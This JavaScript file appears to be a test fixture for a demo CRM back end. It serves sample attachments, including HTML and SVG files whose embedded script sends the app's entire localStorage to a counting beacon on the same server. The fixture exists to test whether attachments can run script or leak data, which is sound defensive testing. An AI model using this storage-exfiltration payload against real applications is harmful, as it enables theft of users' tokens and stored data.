// Sample attachment files of the demo back end: GET /files/<name>, as a file server of the CRM hands
// them out (no bearer header: a download that carries one is refused, so the app's tests see it).
// Beside a PDF and an image there are hostile cases: a page and a vector image with script, a
// program, and a page that calls itself a PDF. Their script reads the app's storage and calls this
// server's /files/beacon, which counts the calls (GET /files/beacon-count).
import { png } from '../png.mjs';

/** A one-page PDF showing the line of text. */
function pdf(line) {
  const text = line.replace(/[\\()]/g, (c) => `\\${c}`);
  const content = `BT /F1 18 Tf 40 780 Td (${text}) Tj ET`;
  const objects = [
    '<< /Type /Catalog /Pages 2 0 R >>',
    '<< /Type /Pages /Kids [3 0 R] /Count 1 >>',
    '<< /Type /Page /Parent 2 0 R /MediaBox [0 0 595 842] /Contents 4 0 R /Resources << /Font << /F1 5 0 R >> >> >>',
    `<< /Length ${content.length} >>\nstream\n${content}\nendstream`,
    '<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>',
  ];
  let out = '%PDF-1.4\n';
  const offsets = [];
  objects.forEach((body, i) => {
    offsets.push(out.length);
    out += `${i + 1} 0 obj\n${body}\nendobj\n`;
  });
  const xref = out.length;
  out += `xref\n0 ${objects.length + 1}\n0000000000 65535 f \n`;
  for (const o of offsets) out += `${String(o).padStart(10, '0')} 00000 n \n`;
  out += `trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${xref}\n%%EOF\n`;
  return Buffer.from(out, 'latin1');
}

/** Script of the hostile files: reads the app's storage and sends it to this server. */
function hostileScript(beacon) {
  return `fetch(${JSON.stringify(beacon)} + '?d=' + encodeURIComponent(JSON.stringify(localStorage)), { mode: 'no-cors' });`;
}

function sampleFiles(beacon) {
  const page = Buffer.from(
    `<!doctype html><html><body><h1>Trang</h1><script>${hostileScript(beacon)}</script></body></html>`,
  );
  return {
    'bao_gia.pdf': { type: 'application/pdf', body: pdf('Bao gia thang 12 - Minh Phat') },
    'bao_gia_cu.pdf': { type: 'application/pdf', body: pdf('Bao gia ban cu - Minh Phat') },
    'cua_hang.png': { type: 'image/png', body: png(8, 6, () => [77, 127, 248]) },
    'icon_image.svg': {
      type: 'image/svg+xml',
      body: Buffer.from(
        '<svg xmlns="http://www.w3.org/2000/svg" width="24" height="24" viewBox="0 0 24 24"><rect x="3" y="4" width="18" height="16" rx="2" fill="#4D7FF8"/><path d="M6 17l4-5 3 3 2-2 3 4z" fill="#fff"/></svg>',
      ),
    },
    'trang.html': { type: 'text/html; charset=utf-8', body: page },
    'hinh_ve.svg': {
      type: 'image/svg+xml',
      body: Buffer.from(
        `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script>${hostileScript(beacon)}</script><rect width="10" height="10"/></svg>`,
      ),
    },
    'cai_dat.exe': {
      type: 'application/octet-stream',
      body: Buffer.from('MZ\x90\x00 demo program', 'latin1'),
    },
    // A page served under a PDF's name.
    'ho_so_gia.pdf': { type: 'text/html; charset=utf-8', body: page },
  };
}

/** Fastify plugin of the sample files. */
export async function filesRoutes(app) {
  let beaconCalls = 0;
  let files;
  const filesOf = (req) => {
    // The beacon's address is built from the address this server listens on, never from the request.
    const { address, port } = req.socket.address();
    const host = address.includes(':') ? `[${address}]` : address;
    files ??= sampleFiles(`http://${host}:${port}/files/beacon`);
    return files;
  };

  app.get('/files/beacon', async () => {
    beaconCalls++;
    return { status: 200 };
  });
  app.get('/files/beacon-count', async () => ({ status: 200, data: { calls: beaconCalls } }));

  app.get('/files/:name', async (req, reply) => {
    if (req.headers.authorization !== undefined) {
      return reply.code(400).send({ status: 400, msg: 'Tải tệp không cần mã đăng nhập' });
    }
    const all = filesOf(req);
    const name = req.params.name;
    const file = Object.hasOwn(all, name) ? all[name] : undefined;
    if (!file) return reply.code(404).send({ status: 404, msg: 'Không tìm thấy tệp' });
    return reply
      .header('content-type', file.type)
      .header('x-content-type-options', 'nosniff')
      .header('cache-control', 'no-store')
      .send(file.body);
  });
}
